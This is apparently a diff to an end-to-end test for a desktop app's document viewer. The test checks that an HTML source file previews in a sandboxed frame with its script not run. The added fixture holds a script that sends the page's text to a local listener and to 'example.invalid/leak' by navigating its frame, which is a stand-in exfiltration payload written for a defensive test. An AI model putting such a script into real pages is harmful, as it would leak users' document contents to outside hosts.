@@ -2,11 +2,14 @@
 // the chat's panel from bytes fetched with the bearer token (the image at a blob: address, the PDF's
 // first page inked into its canvas), no element on the page points at the API, and "Download" hands
 // each file's bytes to the program's save dialog, which writes them where its scripted answer says.
+// An HTML file whose script would send its text to another address by navigating its frame shows
+// in its preview with the script not run, and nothing reaches that address or the default browser.
 import { mkdtemp, readFile, rm } from 'node:fs/promises';
 import { tmpdir } from 'node:os';
 import { join } from 'node:path';
 import { afterAll, beforeAll, describe, expect, it } from 'vitest';
 import { gradientPng, onePagePdf } from '../support/documentFixtures';
+import { startListener, type Listener } from '../support/listener';
 import { API_URL, forgetStoredToken, startDesktopWorld, storeNewOwnerSession, waitFor, type DesktopWorld } from './support/desktopWorld';
 import { SHELL_UNDER_TEST } from './support/shellUnderTest';
 import { addressesStartingWith, darkPixels, goInClient, startDrivenShell, type DrivenShell } from './support/webDriver';
@@ -14,6 +17,16 @@ import { addressesStartingWith, darkPixels, goInClient, startDrivenShell, type D
 const ELEMENT = 'element-6066-11e4-a52e-4f735466cecf';
 const IMAGE = { id: '6a1f0c2e-3b4d-4e5f-8a9b-0c1d2e3f4a01', name: 'receipt scan.png', contentType: 'image/png', content: gradientPng(480, 320), viewerKind: 'image' };
 const PDF = { id: '6a1f0c2e-3b4d-4e5f-8a9b-0c1d2e3f4a02', name: 'bank statement.pdf', contentType: 'application/pdf', content: onePagePdf('Statement of account'), viewerKind: 'pdf' };
+
+/** An HTML file whose script writes that it ran, then sends the file's text away by navigating its frame. */
+function reportPage(listenerOrigin: string) {
+  const send = (address: string) => `location.href = "${address}?text=" + encodeURIComponent(document.body.textContent);`;
+  const content =
+    '<!doctype html><html lang="en"><body><h1>March report</h1><p id="outcome">not run</p><p>412 of 418 lines match.</p>' +
+    `<script>document.getElementById("outcome").textContent = "ran"; ${send(`${listenerOrigin}/`)} setTimeout(() => { ${send('https://example.invalid/leak')} }, 100);</script>` +
+    '</body></html>';
+  return { id: '6a1f0c2e-3b4d-4e5f-8a9b-0c1d2e3f4a03', name: 'march report.html', contentType: 'text/html', content, viewerKind: 'html' };
+}
 
 const FIRST_PAGE_CANVAS = '[data-testid="session-source-viewer"] [data-pdf-page="1"][data-drawn] canvas';
 
@@ -23,8 +36,13 @@ describe.skipIf(SHELL_UNDER_TEST === '')('the source viewer in the shell', () =>
   let folder = '';
   let token = '';
   let chatId = '';
+  /** A listener on another address, which the HTML file's script sends its text to. */
+  let listener: Listener;
+  let report: ReturnType<typeof reportPage>;
 
   beforeAll(async () => {
+    listener = await startListener();
+    report = reportPage(listener.origin);
     world = await startDesktopWorld();
     folder = await mkdtemp(join(tmpdir(), 'quarlent-source-viewer-'));
     const owner = await storeNewOwnerSession(world.api);
@@ -37,13 +55,14 @@ describe.skipIf(SHELL_UNDER_TEST === '')('the source viewer in the shell', () =>
         { role: 'assistant', content: 'The receipt and the statement are among the sources.' },
       ],
     }).id;
-    world.api.messageQueues.sources.set(chatId, [IMAGE, PDF]);
+    world.api.messageQueues.sources.set(chatId, [IMAGE, PDF, report]);
   });
   afterAll(async () => {
     await shell?.close();
     await world.close();
     await forgetStoredToken();
     await rm(folder, { recursive: true, force: true });
+    await listener.close();
   });
 
   const contentReads = (sourceId: string) => world.api.requests.filter((request) => request.path === `/chats/${chatId}/sources/${sourceId}/content`);
@@ -98,5 +117,30 @@ describe.skipIf(SHELL_UNDER_TEST === '')('the source viewer in the shell', () =>
       expect(reads.length).toBeGreaterThan(0);
       for (const read of reads) expect(read).toMatchObject({ method: 'GET', authorization: `Bearer ${token}`, cookie: null });
     }
+  });
+  it('shows an HTML file with its script not run, and sends nothing to another address or the default browser', async () => {
+    await shell?.close();
+    shell = await startDrivenShell(world.shellEnvironment);
+    const driven = shell;
+    await driven.waitForElement('[data-testid="sidebar"]', 'css selector', 60_000);
+    await goInClient(driven, `/chats/${chatId}`);
+    await driven.waitForElement('[data-testid="session-information-button"]', 'css selector', 60_000);
+    const listed = { id: report.id, name: report.name, bytes: report.content.length, viewerKind: report.viewerKind };
+    await driven.execute<null>('dispatchEvent(new CustomEvent("qnt:session-source-opened", { detail: arguments[0] })); return null;', { chatId, source: listed });
+    const frame = await driven.waitForElement('[data-testid="source-html-preview"]', 'css selector', 60_000);
+    expect(await driven.execute<string | null>('return arguments[0].getAttribute("sandbox")', { [ELEMENT]: frame })).toBe('');
+
+    await driven.switchToFrame(frame);
+    // The whole page is in, its script at its end included: a script that ran would have written so
+    // before it sent anything.
+    const read = () => driven.execute<{ heading: string; outcome: string } | null>(
+      'const heading = document.querySelector("h1"); return heading ? { heading: heading.textContent, outcome: document.getElementById("outcome").textContent } : null;',
+    );
+    expect(await waitFor(read, 'the page in its frame', 60_000)).toEqual({ heading: 'March report', outcome: 'not run' });
+    await driven.switchToFrame(null);
+
+    expect(listener.heard).toEqual([]);
+    expect(driven.openedInBrowser()).toEqual([]);
+    expect(world.requestedHosts.filter((host) => !host.startsWith('app.quarlent.example'))).toEqual([]);
   });
 });
